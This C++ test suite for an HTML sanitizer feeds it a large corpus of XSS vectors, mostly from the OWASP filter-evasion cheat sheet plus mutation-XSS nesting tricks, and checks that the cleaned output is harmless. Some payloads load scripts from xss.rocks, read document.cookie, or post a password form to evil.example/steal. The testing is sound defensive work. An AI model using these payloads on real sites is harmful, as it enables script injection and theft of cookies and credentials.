#include "platform/sanitize/sanitize.h"

#include "platform/sanitize/nesting.h"

#include <gumbo.h>

#include <gtest/gtest.h>

#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <vector>

namespace {

std::string ReadFile(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

std::string Lower(std::string s) {
  for (char& c : s)
    if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
  return s;
}

// What a browser would do with a URL attribute: strip tabs and line breaks,
// trim controls and blanks, then look at the scheme.
bool HarmlessURL(std::string v) {
  std::string s;
  for (char c : v)
    if (c != '\t' && c != '\n' && c != '\r') s += c;
  size_t b = 0;
  while (b < s.size() && static_cast<unsigned char>(s[b]) <= 0x20) ++b;
  s = Lower(s.substr(b));
  for (const char* ok : {"http:", "https:", "mailto:", "/", "#", "?", "."})
    if (s.rfind(ok, 0) == 0) return true;
  size_t colon = s.find(':');
  return colon == std::string::npos || s.find_first_of("/?#") < colon;
}

// Parses sanitised output the way a browser would and lists everything in it
// that could run script, load active content or leave the fragment.
std::vector<std::string> Hazards(const std::string& html) {
  static const std::set<std::string> kForbidden = {
      "script", "style", "iframe", "frame", "frameset", "object", "embed", "applet", "base",
      "meta", "link", "form", "button", "select", "textarea", "template", "noscript", "svg",
      "math", "param", "xmp", "plaintext", "noembed", "noframes", "title", "isindex", "bgsound"};
  static const std::set<std::string> kURLAttrs = {"href", "src", "poster", "cite", "action",
                                                  "formaction", "data", "background", "dynsrc",
                                                  "lowsrc", "srcdoc", "srcset", "xlink:href", "codebase"};
  std::vector<std::string> found;
  GumboOptions options = kGumboDefaultOptions;
  options.fragment_context = GUMBO_TAG_DIV;
  GumboOutput* out = gumbo_parse_with_options(&options, html.data(), html.size());
  std::vector<const GumboNode*> stack = {out->root};
  while (!stack.empty()) {
    const GumboNode* n = stack.back();
    stack.pop_back();
    if (n->type == GUMBO_NODE_COMMENT) found.push_back("comment");
    if (n->type != GUMBO_NODE_ELEMENT) continue;
    const GumboElement& el = n->v.element;
    std::string tag = el.tag == GUMBO_TAG_UNKNOWN ? "unknown" : gumbo_normalized_tagname(el.tag);
    if (n != out->root) {
      if (el.tag_namespace != GUMBO_NAMESPACE_HTML) found.push_back("foreign element " + tag);
      if (kForbidden.count(tag) || el.tag == GUMBO_TAG_UNKNOWN) found.push_back("element " + tag);
      if (el.tag == GUMBO_TAG_INPUT) {
        const GumboAttribute* type = gumbo_get_attribute(&el.attributes, "type");
        if (!type || Lower(type->value) != "checkbox" || !gumbo_get_attribute(&el.attributes, "disabled"))
          found.push_back("active input");
      }
    }
    for (unsigned i = 0; i < el.attributes.length; ++i) {
      auto* a = static_cast<const GumboAttribute*>(el.attributes.data[i]);
      std::string name = Lower(a->name);
      std::string value = a->value;
      if (name.rfind("on", 0) == 0) found.push_back("handler " + name);
      if (kURLAttrs.count(name) && !HarmlessURL(value)) found.push_back(name + "=" + value);
      if (name == "style") {
        std::string v = Lower(value);
        for (const char* bad : {"(", "\\", "url", "expression", "binding", "behavior", "@", "/*", "&"})
          if (v.find(bad) != std::string::npos) found.push_back("style " + value);
      }
      if (name == "srcdoc" || name == "formaction" || name == "action" || name == "http-equiv")
        found.push_back("attribute " + name);
    }
    for (unsigned i = 0; i < el.children.length; ++i)
      stack.push_back(static_cast<const GumboNode*>(el.children.data[i]));
  }
  gumbo_destroy_output(&kGumboDefaultOptions, out);
  return found;
}

void ExpectHarmless(const std::string& input) {
  SCOPED_TRACE(input);
  std::string out = sanitize::Clean(input);
  std::vector<std::string> hazards = Hazards(out);
  EXPECT_TRUE(hazards.empty()) << "output: " << out << "\nfirst hazard: " << hazards.front();
  // Parsing the output again gives the same tree: no markup that a browser
  // would read differently from the sanitizer (mutation XSS).
  EXPECT_EQ(sanitize::Clean(out), out);
  EXPECT_EQ(sanitize::Normalize(out), out);
}

TEST(Clean, VectorsThatSlipPastPatternRemoval) {
  struct Case {
    std::string in, want;
  } cases[] = {
      {R"~(<a href="&#106;avascript:alert(1)">x</a>)~", "<a>x</a>"},
      {R"~(<a href="java&#x09;script:alert(1)">x</a>)~", "<a>x</a>"},
      {"<a href=\"java\tscript:alert(1)\">x</a>", "<a>x</a>"},
      {R"~(<a href="JAVASCRIPT&colon;alert(1)">x</a>)~", "<a>x</a>"},
      {R"~(<a href=" &#1; javascript:alert(1)">x</a>)~", "<a>x</a>"},
      {R"~(<a href="vbscript:msgbox(1)">x</a>)~", "<a>x</a>"},
      {R"~(<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>)~", "<a>x</a>"},
      {R"~(<iframe srcdoc="<script>alert(1)</script>"></iframe>after)~", "after"},
      {R"~(<object data="evil.swf"><param name="x" value="y">fallback</object>)~", ""},
      {R"~(<embed src="evil.swf" type="application/x-shockwave-flash">)~", ""},
      {R"~(<base href="https://evil.example/">text)~", "text"},
      {R"~(<form action="https://evil.example/steal"><input name="pw" type="password"><button>Go</button></form>kept)~",
       "kept"},
      {R"~(<meta http-equiv="refresh" content="0;url=https://evil.example/">)~", ""},
      {R"~(<svg onload="alert(1)"><script>alert(2)</script><text>t</text></svg>ok)~", "ok"},
      {R"~(<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>)~", ""},
      {R"~(<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>)~", ""},
      {R"~(<math href="javascript:alert(1)">CLICK</math>)~", ""},
      {R"~(<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">)~", ""},
      {R"~(<noscript><p title="</noscript><img src=x onerror=alert(1)>">)~", ""},
      {R"~(<p onclick="alert(1)" class="c" style="position:fixed;top:0">p</p>)~", R"~(<p class="c">p</p>)~"},
      {R"~(<img src="x" onerror="alert(1)" alt="a">)~", R"~(<img src="x" alt="a">)~"},
      {R"~(<div style="width: 50%; background: url(javascript:alert(1))">d</div>)~",
       R"~(<div style="width: 50%;">d</div>)~"},
      {R"~(<a href="https://e.example/" target="_blank">e</a>)~",
       R"~(<a href="https://e.example/" target="_blank" rel="noopener">e</a>)~"},
      {R"~(<a href="https://e.example/" target="_blank" rel="nofollow">e</a>)~",
       R"~(<a href="https://e.example/" target="_blank" rel="nofollow noopener">e</a>)~"},
      {R"~(<input type="text" value="x"><input type="checkbox" checked>)~",
       R"~(<input type="checkbox" checked="" disabled="" aria-label="done">)~"},
      {R"~(<font color="red"><center>unwrapped <custom-el>text</custom-el></center></font>)~", "unwrapped text"},
      {R"~(<!-- comment --><p>a &lt;b&gt; &amp; "q" 'a'</p>)~", R"~(<p>a &lt;b&gt; &amp; "q" 'a'</p>)~"},
      {R"~(<p title="&quot;><script>alert(1)</script>">t</p>)~",
       R"~(<p title="&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;">t</p>)~"},
      {R"~(<a href="/wiki/x?a=1&amp;b='2'">rel</a><a href="#frag">f</a><a href="mailto:a@b.example">m</a>)~",
       R"~(<a href="/wiki/x?a=1&amp;b=&#39;2&#39;">rel</a><a href="#frag">f</a><a href="mailto:a@b.example">m</a>)~"},
      {R"~(<a href="/path:with:colons">p</a><a href="?q=a:b">q</a>)~",
       R"~(<a href="/path:with:colons">p</a><a href="?q=a:b">q</a>)~"},
      {"<pre>\n\nkeeps its first blank line</pre>", "<pre>\n\nkeeps its first blank line</pre>"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.in);
    EXPECT_EQ(sanitize::Clean(c.in), c.want);
    ExpectHarmless(c.in);
  }
}

// The XSS filter evasion cheat sheet of OWASP, with variations.
TEST(Clean, OwaspFilterEvasionListIsHarmless) {
  const std::vector<std::string> vectors = {
      R"~(<SCRIPT SRC=http://xss.rocks/xss.js></SCRIPT>)~",
      R"~(javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+alert(1)//'>)~",
      R"~(<IMG SRC="javascript:alert('XSS');">)~",
      R"~(<IMG SRC=javascript:alert('XSS')>)~",
      R"~(<IMG SRC=JaVaScRiPt:alert('XSS')>)~",
      R"~(<IMG SRC=javascript:alert(&quot;XSS&quot;)>)~",
      "<IMG SRC=`javascript:alert(\"RSnake says, 'XSS'\")`>",
      R"~(<a onmouseover="alert(document.cookie)">xxs link</a>)~",
      R"~(<a onmouseover=alert(document.cookie)>xxs link</a>)~",
      R"~(<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\>)~",
      R"~(<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>)~",
      R"~(<IMG SRC=# onmouseover="alert('xxs')">)~",
      R"~(<IMG SRC= onmouseover="alert('xxs')">)~",
      R"~(<IMG onmouseover="alert('xxs')">)~",
      R"~(<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>)~",
      R"~(<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">)~",
      R"~(<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>)~",
      R"~(<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>)~",
      R"~(<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>)~",
      "<IMG SRC=\"jav\tascript:alert('XSS');\">",
      R"~(<IMG SRC="jav&#x09;ascript:alert('XSS');">)~",
      R"~(<IMG SRC="jav&#x0A;ascript:alert('XSS');">)~",
      R"~(<IMG SRC="jav&#x0D;ascript:alert('XSS');">)~",
      std::string("<IMG SRC=\"jav\0ascript:alert('XSS');\">", 37),
      R"~(<IMG SRC=" &#14;  javascript:alert('XSS');">)~",
      R"~(<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>)~",
      R"~(<BODY onload!#$%&()*~+-_.,:;?@[/|\]^`=alert("XSS")>)~",
      R"~(<SCRIPT/SRC="http://xss.rocks/xss.js"></SCRIPT>)~",
      R"~(<<SCRIPT>alert("XSS");//\<</SCRIPT>)~",
      R"~(<SCRIPT SRC=http://xss.rocks/xss.js?< B >)~",
      R"~(<SCRIPT SRC=//xss.rocks/.j>)~",
      R"~(<IMG SRC="`<javascript:alert>`('XSS')")~",
      R"~(<iframe src=http://xss.rocks/scriptlet.html <)~",
      R"~(\";alert('XSS');//)~",
      R"~(</TITLE><SCRIPT>alert("XSS");</SCRIPT>)~",
      R"~(<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">)~",
      R"~(<BODY BACKGROUND="javascript:alert('XSS')">)~",
      R"~(<IMG DYNSRC="javascript:alert('XSS')">)~",
      R"~(<IMG LOWSRC="javascript:alert('XSS')">)~",
      R"~(<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>)~",
      R"~(<IMG SRC='vbscript:msgbox("XSS")'>)~",
      R"~(<IMG SRC="livescript:[code]">)~",
      R"~(<svg/onload=alert('XSS')>)~",
      R"~(<BODY ONLOAD=alert('XSS')>)~",
      R"~(<BGSOUND SRC="javascript:alert('XSS');">)~",
      R"~(<BR SIZE="&{alert('XSS')}">)~",
      R"~(<LINK REL="stylesheet" HREF="javascript:alert('XSS');">)~",
      R"~(<LINK REL="stylesheet" HREF="http://xss.rocks/xss.css">)~",
      R"~(<STYLE>@import'http://xss.rocks/xss.css';</STYLE>)~",
      R"~(<META HTTP-EQUIV="Link" Content="<http://xss.rocks/xss.css>; REL=stylesheet">)~",
      R"~(<STYLE>BODY{-moz-binding:url("http://xss.rocks/xssmoz.xml#xss")}</STYLE>)~",
      R"~(<STYLE>@im\port'\ja\vasc\ript:alert("XSS")';</STYLE>)~",
      R"~(<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">)~",
      R"~(<STYLE TYPE="text/javascript">alert('XSS');</STYLE>)~",
      R"~(<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>)~",
      R"~(<STYLE type="text/css">BODY{background:url("javascript:alert('XSS')")}</STYLE>)~",
      R"~(<XSS STYLE="xss:expression(alert('XSS'))">)~",
      R"~(<XSS STYLE="behavior: url(xss.htc);">)~",
      R"~(<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">)~",
      R"~(<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">)~",
      R"~(<META HTTP-EQUIV="refresh" CONTENT="0; URL=http://;URL=javascript:alert('XSS');">)~",
      R"~(<IFRAME SRC="javascript:alert('XSS');"></IFRAME>)~",
      R"~(<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>)~",
      R"~(<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>)~",
      R"~(<TABLE BACKGROUND="javascript:alert('XSS')">)~",
      R"~(<TABLE><TD BACKGROUND="javascript:alert('XSS')">)~",
      R"~(<DIV STYLE="background-image: url(javascript:alert('XSS'))">)~",
      R"~(<DIV STYLE="background-image:\0075\0072\006C\0028'\006a\0061\0076\0061\0073\0063\0072\0069\0070\0074\003a\0061\006c\0065\0072\0074\0028.1027\0058.1053\0053\0027\0029'\0029">)~",
      R"~(<DIV STYLE="background-image: url(&#1;javascript:alert('XSS'))">)~",
      R"~(<DIV STYLE="width: expression(alert('XSS'));">)~",
      R"~(<DIV STYLE="width: 10px\;background:url(x)">)~",
      R"~(<BASE HREF="javascript:alert('XSS');//">)~",
      R"~(<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>)~",
      R"~(<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv" type="image/svg+xml" AllowScriptAccess="always"></EMBED>)~",
      R"~(<!--[if gte IE 4]><SCRIPT>alert('XSS');</SCRIPT><![endif]-->)~",
      R"~(<XML ID="xss"><I><B><IMG SRC="javas<!-- -->cript:alert('XSS')"></B></I></XML>)~",
      R"~(<HTML><BODY><?xml:namespace prefix="t" ns="urn:schemas-microsoft-com:time"><?import namespace="t" implementation="#default#time2"><t:set attributeName="innerHTML" to="XSS<SCRIPT DEFER>alert(&quot;XSS&quot;)</SCRIPT>"></BODY></HTML>)~",
      R"~(<!--#exec cmd="/bin/echo '<SCR'"--><!--#exec cmd="/bin/echo 'IPT SRC=http://xss.rocks/xss.js></SCRIPT>'"-->)~",
      R"~(<SCRIPT a=">" SRC="httx://xss.rocks/xss.js"></SCRIPT>)~",
      R"~(<SCRIPT =">" SRC="httx://xss.rocks/xss.js"></SCRIPT>)~",
      R"~(<SCRIPT a=">" '' SRC="httx://xss.rocks/xss.js"></SCRIPT>)~",
      R"~(<SCRIPT "a='>'" SRC="httx://xss.rocks/xss.js"></SCRIPT>)~",
      "<SCRIPT a=`>` SRC=\"httx://xss.rocks/xss.js\"></SCRIPT>",
      R"~(<SCRIPT a=">'>" SRC="httx://xss.rocks/xss.js"></SCRIPT>)~",
      R"~(<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="httx://xss.rocks/xss.js"></SCRIPT>)~",
      R"~(<A HREF="javascript:document.location='http://www.example.com/'">XSS</A>)~",
      R"~(<a href="javascript&#58alert(1)">x</a>)~",
      R"~(<a href=javas&#99;ript:alert(1)>x</a>)~",
      "<a href=\"\x01javascript:alert(1)\">x</a>",
      R"~(<a href="&#x20;javascript:alert(1)">x</a>)~",
      R"~(<a href="&Tab;javascript:alert(1)">x</a>)~",
      R"~(<a href="java&NewLine;script:alert(1)">x</a>)~",
      R"~(<a href="\javascript:alert(1)">x</a>)~",
      R"~(<img src=x:alert(alt) onerror=eval(src) alt=0>)~",
      R"~(<details open ontoggle=alert(1)>)~",
      R"~(<video><source onerror="alert(1)"></video>)~",
      R"~(<video poster=javascript:alert(1)//></video>)~",
      R"~(<audio src=x onerror=alert(1)>)~",
      R"~(<marquee onstart=alert(1)>)~",
      R"~(<isindex type=image src=1 onerror=alert(1)>)~",
      R"~(<input onfocus=alert(1) autofocus>)~",
      R"~(<select autofocus onfocus=alert(1)>)~",
      R"~(<textarea autofocus onfocus=alert(1)>)~",
      R"~(<keygen autofocus onfocus=alert(1)>)~",
      R"~(<button formaction="javascript:alert(1)">x</button>)~",
      R"~(<form><button formaction=javascript:alert(1)>X</button></form>)~",
      R"~(<blockquote cite="javascript:alert(1)">q</blockquote>)~",
      R"~(<x onclick=alert(1)>click</x>)~",
      R"~(<a href="javascript:alert(1)" target=_blank>x</a>)~",
      R"~(<table><tr><td><svg><script>alert(1)</script></svg></td></tr></table>)~",
      R"~(<template><script>alert(1)</script></template>)~",
      R"~(<noembed><img src=x onerror=alert(1)></noembed>)~",
      R"~(<xmp><img src=x onerror=alert(1)></xmp>)~",
      R"~(<plaintext><img src=x onerror=alert(1)>)~",
      R"~(<title><img src=x onerror=alert(1)></title>)~",
      R"~(<textarea><img src=x onerror=alert(1)></textarea>)~",
      R"~(<style><img src=x onerror=alert(1)></style>)~",
      R"~(<p><svg><style><img src=x onerror=alert(1)></style></svg></p>)~",
      R"~(<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>"></path></textarea></mtext></svg></mglyph></mi></math>)~",
      R"~(<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>)~",
      R"~(<a href="https://ok.example/">ok</a><img src="https://ok.example/i.png">)~",
  };
  for (const auto& v : vectors) ExpectHarmless(v);
}

// What the sanitizer writes is what a browser parses back: misnested markup
// settles into a fixed point.
TEST(Clean, OutputIsAFixedPoint) {
  const std::string vectors[] = {
      ReadFile("tests/fuzz/sanitize/corpus/unstable_table_nesting"),
      "<a href=\"/x\"><table><tr><td><a href=\"/y\">y</a></td></tr></table></a>",
      "<p><b><div>x</b>y</div></p>",
      "<table><b>bold<tr><td>cell</td></tr></b></table>",
      "<ul><li><table><li>x</table></ul>",
      "<a href=\"http\xff\">bad byte</a><p>\xc3</p>",
      "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
  };
  ASSERT_FALSE(vectors[0].empty());
  sanitize::Policy policy;
  policy.idPrefix = "c-";
  policy.isExternal = [](std::string_view h) { return h.rfind("http", 0) == 0; };
  for (const auto& v : vectors) {
    std::string once = sanitize::Clean(v);
    EXPECT_EQ(sanitize::Clean(once), once) << v;
    std::string marked = sanitize::Clean(v, policy);
    EXPECT_EQ(sanitize::Clean(marked, policy), marked) << v;
    EXPECT_TRUE(Hazards(marked).empty()) << v;
  }
}

TEST(Clean, OrdinaryConverterOutputSurvivesIntact) {
  for (const char* file : {"platform/sanitize/testdata/asciidoctor.html", "platform/sanitize/testdata/marked.html"}) {
    SCOPED_TRACE(file);
    std::string html = ReadFile(file);
    ASSERT_FALSE(html.empty());
    // Nothing is lost; task list check boxes gain only their labels.
    std::string cleaned = sanitize::Clean(html);
    for (const char* label : {R"~( aria-label="done")~", R"~( aria-label="not done")~"})
      for (size_t at; (at = cleaned.find(label)) != std::string::npos;) cleaned.erase(at, std::string(label).size());
    EXPECT_EQ(cleaned, sanitize::Normalize(html));
    EXPECT_TRUE(Hazards(sanitize::Clean(html)).empty());
  }
  std::string adoc = sanitize::Clean(ReadFile("platform/sanitize/testdata/asciidoctor.html"));
  for (const char* want : {R"~(<div class="admonitionblock note">)~", R"~(<i class="fa icon-note" title="Note"></i>)~",
                           R"~(<col style="width: 33.3333%;">)~", R"~(<code class="language-ruby" data-lang="ruby">)~",
                           R"~(<h2 id="_section_one"><a class="anchor" href="#_section_one"></a>)~",
                           R"~(<a href="https://example.org" target="_blank" rel="noopener">Ex</a>)~",
                           R"~(<video src="vid.mp4" controls="">)~", R"~(<summary class="title">Details</summary>)~",
                           R"~(<img src="pic.png" alt="Alt text" width="200" height="100">)~",
                           "\xe2\x80\x94 Someone<br>"})
    EXPECT_NE(adoc.find(want), std::string::npos) << want;
}

TEST(Clean, SurvivesDeepNestingAndOddInput) {
  std::string deep;
  for (int i = 0; i < 20000; ++i) deep += "<div><span>";
  deep += "x<script>alert(1)</script>";
  std::string out = sanitize::Clean(deep);
  EXPECT_EQ(out.find("script"), std::string::npos);
  EXPECT_NE(out.find('x'), std::string::npos);

  // Malformed UTF-8 and NUL bytes come out as replacement characters or not at all.
  std::string odd("a\xff\xfe<b>\0b</b>\xc3", 12);
  out = sanitize::Clean(odd);
  EXPECT_EQ(out.find('\0'), std::string::npos);
  EXPECT_NE(out.find("<b>"), std::string::npos);
  EXPECT_EQ(sanitize::Clean(""), "");
  EXPECT_EQ(sanitize::Clean("plain & simple"), "plain &amp; simple");
}

size_t MaxDepth(const std::string& html) {
  GumboOptions options = kGumboDefaultOptions;
  options.fragment_context = GUMBO_TAG_DIV;
  GumboOutput* out = gumbo_parse_with_options(&options, html.data(), html.size());
  size_t best = 0;
  std::vector<std::pair<const GumboNode*, size_t>> stack = {{out->root, 0}};
  while (!stack.empty()) {
    auto [n, d] = stack.back();
    stack.pop_back();
    best = std::max(best, d);
    if (n->type != GUMBO_NODE_ELEMENT) continue;
    for (unsigned i = 0; i < n->v.element.children.length; ++i)
      stack.push_back({static_cast<const GumboNode*>(n->v.element.children.data[i]), d + 1});
  }
  gumbo_destroy_output(&kGumboDefaultOptions, out);
  return best;
}

TEST(LimitNesting, BoundsDepthAndLeavesOrdinaryMarkupAlone) {
  for (const char* file : {"platform/sanitize/testdata/asciidoctor.html", "platform/sanitize/testdata/marked.html"}) {
    std::string html = ReadFile(file);
    EXPECT_TRUE(sanitize::LimitNesting(html, 16) == html) << file;
  }
  std::string deep;
  for (int i = 0; i < 3000; ++i) deep += "<div class=\"d\"><span>";
  deep += "inner</span></div>";
  std::string bounded = sanitize::LimitNesting(deep, 100);
  EXPECT_LE(MaxDepth(bounded), 101u);
  EXPECT_NE(bounded.find("inner"), std::string::npos);
  // Unclosed siblings, end tags and void elements do not add up.
  std::string flat;
  for (int i = 0; i < 3000; ++i)
    flat += "<p>para<br><img src=x><ul><li>item<li>next</ul><dl><dt>t<dd>d<dt>u</dl><b>b</b><i/>"
            "<table><tr><td>a<th>b<tr><td>c</table>";
  EXPECT_TRUE(sanitize::LimitNesting(flat, 100) == flat);
  // Nested lists really nest.
  std::string lists;
  for (int i = 0; i < 3000; ++i) lists += "<ul><li>item";
  EXPECT_LE(MaxDepth(sanitize::LimitNesting(lists, 100)), 101u);
  // Tags in comments and quoted attribute values are not counted.
  std::string quoted = "<!-- <div><div><div> --><a title=\"<div><div>\">x</a><div><div></div></div>";
  EXPECT_EQ(sanitize::LimitNesting(quoted, 2), quoted);
  // The sanitizer applies the bound.
  std::string many;
  for (int i = 0; i < 100000; ++i) many += "<div>";
  EXPECT_LE(MaxDepth(sanitize::Clean(many)), 600u);
}

TEST(IsSafeURL, Schemes) {
  struct Case {
    const char* url;
    bool safe;
  } cases[] = {
      {"https://a.example/x", true}, {"HTTP://a.example", true},   {"mailto:a@b.example", true},
      {"/wiki/x", true},             {"../x.png", true},           {"#_footnote_1", true},
      {"?a=b:c", true},              {"", true},                   {"//cdn.example/x", true},
      {"javascript:alert(1)", false}, {" JavaScript:alert(1)", false}, {"java\tscript:x", false},
      {"data:image/png;base64,AA", false}, {"vbscript:x", false}, {"file:///etc/passwd", false},
      {"ftp://a.example", false},    {"java script:x", false},     {"\\\\evil:x", false},
  };
  for (const auto& c : cases) EXPECT_EQ(sanitize::IsSafeURL(c.url), c.safe) << c.url;
}

}  // namespace
